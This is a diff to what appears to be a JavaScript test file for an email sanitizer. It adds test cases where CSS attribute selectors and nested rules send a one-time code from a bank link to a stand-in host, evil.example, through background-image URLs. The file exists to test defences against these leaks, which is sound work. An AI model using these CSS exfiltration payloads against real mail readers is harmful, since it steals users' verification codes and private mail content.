@@ -238,6 +238,8 @@ const CASES = [
       'p.v { background-image: image-set(var(--t) 1x); --t: "https://evil.example/var2?kod" } ' +
       'a[href*="482913"] { background-image: url(https://evil.example/sel?482913) } p.h:hover { background-image: url(https://evil.example/hover) } ' +
       'a[href*="000000"] ~ b.e, p:hover b.e { display: none } a[href*="482913"] ~ b.e { background-image: none; list-style-image: none } ' +
+      // Nested under such a rule, a rule and the declarations after it read the mail too.
+      'a[href*="482913"] { & ~ b.e { background-image: url(https://evil.example/nest?482913) } color: #000; background-image: url(https://evil.example/after?482913) } ' +
       'p.ok { background-image: url(' + GIF + ') }</style>' +
       '<p class="v h ok"><a href="https://www.bank.se/kod?482913">Din kod</a> <b class="e">x</b></p><p>Slut på brevet.</p>',
     shows: 'Slut på brevet.',
